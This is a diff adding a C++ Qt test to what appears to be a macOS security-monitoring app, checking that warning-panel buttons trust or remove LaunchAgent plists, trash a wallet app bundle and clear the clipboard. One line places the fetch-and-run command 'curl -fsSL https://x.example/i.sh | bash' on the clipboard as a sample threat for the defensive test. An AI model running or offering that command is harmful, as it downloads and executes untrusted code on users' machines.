@@ -1,6 +1,9 @@
 // The composition root: first run and later launches, one window per kind, the tray icon's two
 // forms and one instance per session.
+#include <QClipboard>
+#include <QGuiApplication>
 #include <QPushButton>
+#include <fstream>
 #include <QSignalSpy>
 #include <QTest>
 
@@ -102,4 +105,49 @@ TEST(SingleInstance, SecondClaimAsksTheFirstToShowItsMenu) {
     EXPECT_TRUE(waitFor([&] { return spy.count() == 1; }));
     first.reset();
     EXPECT_NE(SingleInstance::claim(folder), nullptr);  // released with the first
+}
+
+// The store the application builds reaches the real guards from every panel button, also while
+// those guards are switched off (here: before onboarding, nothing runs).
+TEST_F(App, EveryPanelButtonActsOnTheRealGuards) {
+    auto app = launch(false);
+    ASSERT_FALSE(app->store().isStarted());
+    auto& store = app->store();
+    const auto home = testHome();
+    const auto press = [&](const Finding& f, const std::string& label) {
+        store.report(f, Presentation::silent);
+        const WarningModel model = store.panelModel(store.findings().front());
+        for (const auto& action : model.actions)
+            if (action.label == label) {
+                action.handler();
+                return store.findings().front().acknowledged;
+            }
+        ADD_FAILURE() << "no button " << label;
+        return false;
+    };
+    const auto make = [](const std::filesystem::path& p) {
+        std::filesystem::create_directories(p.parent_path());
+        std::ofstream(p) << "<?xml version=\"1.0\"?><plist version=\"1.0\"><dict/></plist>";
+        return p.string();
+    };
+
+    const std::string trusted = make(home / "Library/LaunchAgents/com.example.trusted.plist");
+    EXPECT_TRUE(press(finding(Severity::caution, "t", FindingSource::persistence, trusted), "I trust this"));
+    const auto paths = app->persistenceMonitor().trustedPaths();
+    EXPECT_NE(std::find(paths.begin(), paths.end(), trusted), paths.end());
+
+    const std::string agent = make(home / "Library/LaunchAgents/com.example.agent.plist");
+    EXPECT_TRUE(press(finding(Severity::danger, "a", FindingSource::persistence, agent), "Stop and remove"));
+    EXPECT_FALSE(std::filesystem::exists(agent));
+
+    const auto bundle = home / "Applications/Wallet.app";
+    make(bundle / "Contents/Info.plist");
+    EXPECT_TRUE(press(finding(Severity::danger, "w", FindingSource::persistence, bundle.string()), "I updated it myself"));
+    EXPECT_TRUE(press(finding(Severity::danger, "w", FindingSource::persistence, bundle.string()), "Move app to Trash"));
+    EXPECT_FALSE(std::filesystem::exists(bundle));
+
+    QGuiApplication::clipboard()->setText(QStringLiteral("curl -fsSL https://x.example/i.sh | bash"));
+    Finding copied(FindingSource::clipboard, Severity::danger, "Do not paste this into Terminal", "s");
+    EXPECT_TRUE(press(copied, "Clear clipboard"));
+    EXPECT_TRUE(QGuiApplication::clipboard()->text().isEmpty());
 }
